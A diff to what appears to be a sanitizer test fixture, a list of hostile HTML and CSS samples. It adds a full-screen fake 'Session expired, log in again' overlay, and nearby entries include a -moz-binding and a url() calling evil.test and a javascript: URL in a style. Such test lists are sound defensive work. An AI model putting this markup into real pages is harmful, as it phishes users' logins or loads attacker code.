@@ -45,6 +45,10 @@ export const HOSTILE_MARKUP: readonly [string, string][] = [
     'a full-screen overlay',
     '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%">x</div>',
   ],
+  [
+    'a notice the size of the screen',
+    '<div style="width: 100vw; height: 100dvh; background: #fff">Session expired, log in again</div>',
+  ],
   ['a binding', '<p style="-moz-binding: url(https://evil.test/x.xml#x)">x</p>'],
   ['an escaped url in a style', '<p style="background: \\75 rl(https://evil.test/t.png)">x</p>'],
   ['a style element', '<style>p { background: url(javascript:window.__hacked=1) }</style><p>x</p>'],
